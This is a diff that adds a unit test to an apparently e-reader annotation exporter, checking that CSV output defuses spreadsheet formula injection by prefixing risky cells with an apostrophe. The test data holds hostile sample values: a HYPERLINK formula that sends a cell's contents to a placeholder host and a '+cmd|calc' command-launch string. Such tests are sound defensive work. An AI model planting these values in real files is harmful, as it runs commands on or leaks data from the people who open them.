@@ -122,6 +122,24 @@ test('plain text and CSV: labels, pages, dates, tags and notes; quotes doubled; 
   );
 });
 
+test('CSV: text that a spreadsheet would run as a formula starts with an apostrophe; a page that is no number is quoted', () => {
+  const hostile = [
+    { id: 1, bookKey: KEY, text: '=HYPERLINK("http://x.invalid/?"&A1,"open")', color: 'yellow', page: '=1+1', note: '+cmd|calc', tags: ['@sum'], ts: '2024-03-05T10:00:00.000Z' },
+    { id: 2, bookKey: KEY, text: '-2+3', color: 'teal', page: 4, note: '\tTAB', tags: [], ts: '2024-03-05T10:00:00.000Z' },
+    { id: 3, bookKey: KEY, text: 'plain = not first', color: 'blue', page: '12', note: '', tags: [], ts: '2024-03-05T10:00:00.000Z' },
+  ];
+  const marks = [{ id: 4, bookKey: KEY, label: '@import', page: '3,"x"', fileType: 'txt', ts: '2024-03-05T10:00:00.000Z' }];
+  const csv = exportText('csv', { ...input(), highlights: hostile, bookmarks: marks, labels: { ...LABELS, teal: '=label' } });
+  assert.deepEqual(csv.split('\n'), [
+    'Type,Category,Page,Text,Note,Tags,Date',
+    'Highlight,"Key idea","\'=1+1","\'=HYPERLINK(""http://x.invalid/?""&A1,""open"")","\'+cmd|calc","\'@sum","05/03/2024"',
+    'Highlight,"\'=label",4,"\'-2+3","\'\tTAB","","05/03/2024"',
+    'Highlight,"Words",12,"plain = not first","","","05/03/2024"',
+    'Bookmark,"","3,""x""","\'@import","","",""',
+    '',
+  ]);
+});
+
 test('bookmarks only: the Markdown has the title and the bookmark section; file names and dialog titles', () => {
   const md = exportText('md', { title: 'Notes', highlights: [], bookmarks: [BOOKMARKS[0]], labels: LABELS, nlp: null });
   assert.equal(md, '# Notes — Annotations\n\n## Bookmarks\n\n- **p.5** — Chapter 2\n');
